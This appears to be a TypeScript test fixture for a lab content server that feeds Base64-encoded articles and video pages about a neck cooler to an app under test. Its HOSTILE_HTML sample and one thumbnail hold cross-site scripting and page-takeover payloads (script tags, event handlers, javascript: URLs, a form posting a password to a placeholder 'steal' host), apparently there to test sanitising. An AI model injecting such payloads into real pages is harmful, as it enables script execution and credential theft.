// The lab cloud's articles and videos: the feed lists per category and the bodies, as the cloud sends
// them (titles and bodies in Base64 of UTF-8). Pictures and the clip are files of the lab's file host,
// whose address is only known once it runs. Some bodies are hostile on purpose.

export type LabArticle = {
  id: string;
  category: 1 | 4;
  /** Title by request language ("EN", "JA" ...); EN for the others. A title of `BAD` is sent as is. */
  title: Record<string, string>;
  thumbnail: string;
  /** Seconds since the epoch. */
  createtm: number;
  /** The body's HTML; `{files}` stands for the file host. A body of `BAD` is sent as is. */
  html: string;
};

/** Sent without encoding: not valid Base64. */
export const BAD = '@@not base64@@';

const clip = '{files}/content/clip.webm';

// Every way a body could run something or take over the page, with ordinary markup between.
export const HOSTILE_HTML = [
  '<p id="kept-text">This paragraph stays, <strong>bold</strong> and <em>slanted</em>.</p>',
  '<script>window.__hostile = "script"; alert("script")</script>',
  '<img src="{files}/content/inline.jpg" alt="A blue square" onerror="window.__hostile=\'onerror\'" onload="window.__hostile=\'onload\'">',
  '<img src="javascript:window.__hostile=\'img-js\'" alt="no picture">',
  '<p onclick="window.__hostile=\'onclick\'">Tap this line: nothing happens.</p>',
  '<a href="javascript:window.__hostile=\'link\'">A javascript: link</a>',
  '<a href="https://elsewhere.invalid/phish">An outside link</a>',
  '<style>body, .nav-host { display: none !important; background: red; }</style>',
  '<link rel="stylesheet" href="https://elsewhere.invalid/take-over.css">',
  '<iframe src="https://elsewhere.invalid/frame" srcdoc="<script>parent.__hostile=1</script>"></iframe>',
  '<form action="https://elsewhere.invalid/steal"><input name="password" value="secret"><button>Send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://elsewhere.invalid/">',
  '<base href="https://elsewhere.invalid/">',
  '<object data="https://elsewhere.invalid/x.swf"></object><embed src="https://elsewhere.invalid/x.swf">',
  '<svg onload="window.__hostile=\'svg\'"><circle r="5"></circle></svg>',
  '<math><mi xlink:href="javascript:window.__hostile=\'math\'">x</mi></math>',
  '<div style="position:fixed;inset:0;z-index:99999;background:red">A styled overlay</div>',
  '<video src="javascript:window.__hostile=\'video\'"></video>',
  '<p>The last paragraph.</p>',
].join('\n');

export const ARTICLES: LabArticle[] = [
  {
    id: 'a-summer',
    category: 1,
    title: {
      EN: 'Staying cool this summer',
      ZH: '夏日清凉指南',
      TC: '夏日清涼指南',
      JA: '夏を涼しく過ごすために',
      KO: '시원한 여름 나기',
    },
    thumbnail: '{files}/content/article1.jpg',
    createtm: 1709599980,
    html:
      '<h2>Staying cool</h2><p>Wear the cooler on the neck and pick a wind speed.</p>' +
      '<img src="{files}/content/inline.jpg" alt="The cooler at work">' +
      `<p>A short clip:</p><video src="${clip}"></video>` +
      '<ul><li>Drink water</li><li>Stay in the shade</li></ul>' +
      '<p>More on <a href="https://example.invalid/more">the maker\'s site</a>.</p>',
  },
  {
    id: 'a-hostile',
    category: 1,
    title: { EN: 'Hostile sample' },
    thumbnail: '{files}/content/article2.jpg',
    createtm: 1709686380,
    html: HOSTILE_HTML,
  },
  {
    id: 'a-videos',
    category: 1,
    title: { EN: 'Two clips and two empty players' },
    thumbnail: '{files}/content/article3.jpg',
    createtm: 1709772780,
    html:
      `<p>First clip</p><video src="${clip}"></video>` +
      `<p>Second clip</p><video src="${clip}"></video>` +
      '<p>No address</p><video></video><p>Empty address</p><video src=""></video>',
  },
  {
    id: 'a-bad-title',
    category: 1,
    title: { EN: BAD },
    thumbnail: 'javascript:alert(1)',
    createtm: 0,
    html: BAD,
  },
  {
    id: 'v-clip',
    category: 4,
    title: { EN: 'The cooler in one clip', ZH: '一段视频看懂', JA: 'クリップで見る' },
    thumbnail: '{files}/content/video1.jpg',
    createtm: 1709859180,
    html: `<p>Press play.</p><video src="${clip}"></video>`,
  },
  {
    id: 'v-second',
    category: 4,
    title: { EN: 'A second clip' },
    thumbnail: '{files}/content/video2.jpg',
    createtm: 1709945580,
    html: `<video src="${clip}"></video>`,
  },
];

const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');

export function titleOf(a: LabArticle, lang: unknown): string {
  const t = (typeof lang === 'string' && a.title[lang]) || a.title.EN;
  return t === BAD ? BAD : b64(t);
}

export function bodyOf(a: LabArticle, files: string): string {
  return a.html === BAD ? BAD : b64(a.html.replaceAll('{files}', files));
}
